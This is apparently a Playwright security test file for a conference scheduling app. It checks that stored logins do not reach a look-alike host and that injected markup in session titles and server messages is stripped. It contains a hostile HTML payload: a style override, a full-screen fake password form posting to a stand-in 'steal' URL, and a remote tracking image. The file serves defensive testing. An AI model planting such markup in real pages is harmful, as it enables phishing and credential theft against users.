/*
 * Checks that foreign content cannot get at the user's login or take over the app. One test puts
 * look-alike conferences into the list after a login has been stored and records any request to
 * the stranger's host. The other plants the same hostile markup in a session title and in a server
 * message, then checks what is left of it on the page and where its link leads. Requests to the
 * foreign host are answered by the tests themselves, and the recorded addresses are judged at the
 * end.
 */
import { expect, test, type Locator, type Page } from '@playwright/test';
import {
  logInThroughForm,
  openFromMenu,
  resetFaults,
  startAndAcceptTerms,
} from './support/appSteps';
import { createDemoClient, DEMO_LOGINS, requestsOf } from './support/demo';

const demo = createDemoClient();

test.beforeEach(async () => {
  await demo.reset();
});

test.afterEach(resetFaults);

test('a look-alike conference first in the list receives no stored login', async ({ page }) => {
  const strangerRequests: string[] = [];
  // Set up before the app starts, so that no early request is missed. The empty answer lets a
  // request succeed without reaching a real host.
  await page.route('http://other.example/**', async (route) => {
    strangerRequests.push(route.request().url());
    await route.fulfill({ status: 200, contentType: 'text/plain', body: '' });
  });
  await startAndAcceptTerms(page);
  await logInThroughForm(page, DEMO_LOGINS.anna);

  // The fault comes after the login, so a login is already stored when the reload meets the
  // changed list.
  await demo.setFault({ key: 'admin', kind: 'look-alike' });
  // The length of the log marks this point; readLog(before) then gives only what the reload
  // caused.
  const { length: before } = await demo.readLog();
  await page.reload();
  await expect(page.locator('#loggedInPanel')).toBeVisible();
  // The fresh list (with the look-alikes) arrives after the stored one and repeats the login.
  await expect
    .poll(async () => (await demo.readLog(before)).some((entry) => entry.target === 'admin'))
    .toBe(true);
  await expect
    .poll(async () => requestsOf(await demo.readLog(before), 'LOGIN/LOGIN/').length)
    .toBeGreaterThan(0);
  // That something does not happen cannot be polled for, so a late request gets half a second to
  // show up.
  await page.waitForTimeout(500);
  expect(strangerRequests).toEqual([]);
  await expect(page.locator('#loggedInPanel')).toBeVisible();
});

/** Markup that tries to leave its box: a style sheet, a covering fake login, a remote picture. */
const HOSTILE =
  '<style>.sessionEntryRow{display:none !important}</style>' +
  '<a href="https://other.example/phish">Opening</a>' +
  '<div style="position:fixed;inset:0;background:#c00;z-index:9999">' +
  '<form action="https://other.example/steal"><input type="password" placeholder="Password">' +
  '</form></div><img src="https://other.example/pixel.png">';

/** Taps a link that leads to another site: it opens in a new tab, which is closed again. */
async function followToNewTab(page: Page, link: Locator): Promise<void> {
  // The wait starts before the click; a tab that opened at once would otherwise be missed.
  const tab = page.waitForEvent('popup');
  await link.click();
  const opened = await tab;
  expect(opened.url()).toBe('https://other.example/phish');
  await opened.close();
  // No blank frame over the app: a site of another origin is never framed.
  await expect(page.locator('.inAppBrowser')).toHaveCount(0);
}

const twoDigits = (value: number) => String(value).padStart(2, '0');
/**
 * getMonth counts from 0, hence the + 1: 7 March gives month 2 and the text ends in "-03-07". The
 * parts are local time, as in timeText.
 */
const dayText = (date: Date) =>
  `${date.getFullYear()}-${twoDigits(date.getMonth() + 1)}-${twoDigits(date.getDate())}`;
const timeText = (date: Date) => `${twoDigits(date.getHours())}:${twoDigits(date.getMinutes())}`;

test('markup in an activity title and in a server message stays in its box and keeps the app', async ({
  page,
}) => {
  const remote: string[] = [];
  // The route is set on the context, not on the page, so it also covers the new tab that the link
  // opens.
  await page.context().route('https://other.example/**', async (route) => {
    remote.push(route.request().url());
    await route.fulfill({ status: 200, contentType: 'text/html', body: '<p>elsewhere</p>' });
  });
  // The first session of the program begins in five minutes, under the hostile title.
  await page.route(/childpage=PRELIMINARYPROGRAM/, async (route) => {
    // The real answer is fetched and only its first session changed, so the rest of the program
    // stays as the server sent it. The body is base64 around UTF-8 JSON and has to be packed the
    // same way again.
    const response = await route.fetch();
    const answer = JSON.parse(Buffer.from(await response.text(), 'base64').toString('utf8')) as {
      result: Record<string, unknown>[];
    };
    const start = new Date(Date.now() + 5 * 60_000);
    Object.assign(answer.result[0]!, {
      longname: HOSTILE,
      shortname: HOSTILE,
      dateofsession: dayText(start),
      starttimeofsession: timeText(start),
      endtimeofsession: '23:59',
    });
    await route.fulfill({
      response,
      body: Buffer.from(JSON.stringify(answer), 'utf8').toString('base64'),
    });
  });
  await startAndAcceptTerms(page);
  await logInThroughForm(page, DEMO_LOGINS.anna);
  const appAddress = page.url();

  const activity = page.locator('.schedulePanelPanelControl .sessionActivityPanelEntry').first();
  await expect(activity).toContainText('Opening');
  // The link's text has come through, but no element that could restyle, cover or load anything,
  // and no style attribute.
  await expect(activity.locator('style, form, input, img, [style]')).toHaveCount(0);
  await followToNewTab(page, activity.locator('a'));
  expect(page.url()).toBe(appAddress);
  await expect(page.locator('#loggedInPanel')).toBeVisible();

  await openFromMenu(page, 'Sessions');
  const program = page.locator('.sessionsPanelPanelControl');
  await expect(program.locator('.sessionEntryRow').first()).toBeVisible();
  // Makes the server refuse the next choice of a session, so the markup arrives a second way, as
  // an error message.
  await demo.setFault({
    key: 'DIVIVORED/MYSCHEDULE/insert',
    kind: 'error',
    error: { header: 'Refused', message: HOSTILE },
  });
  await program.locator('.sessionSelectionCheckbox[isChecked="false"]').first().click();
  const message = page.locator('#messageContainer .message').last();
  await expect(message).toContainText('Opening');
  await expect(message.locator('style, form, input, img, [style]')).toHaveCount(0);
  await expect(page.locator('input[type="password"]:visible')).toHaveCount(0);
  await followToNewTab(page, message.locator('a'));
  expect(page.url()).toBe(appAddress);
  await expect(program.locator('.sessionEntryRow').first()).toBeVisible();
  // Only the page behind the tapped link may have been requested. The picture or the form's target
  // would remain in this list.
  expect(remote.filter((url) => !url.startsWith('https://other.example/phish'))).toEqual([]);
});
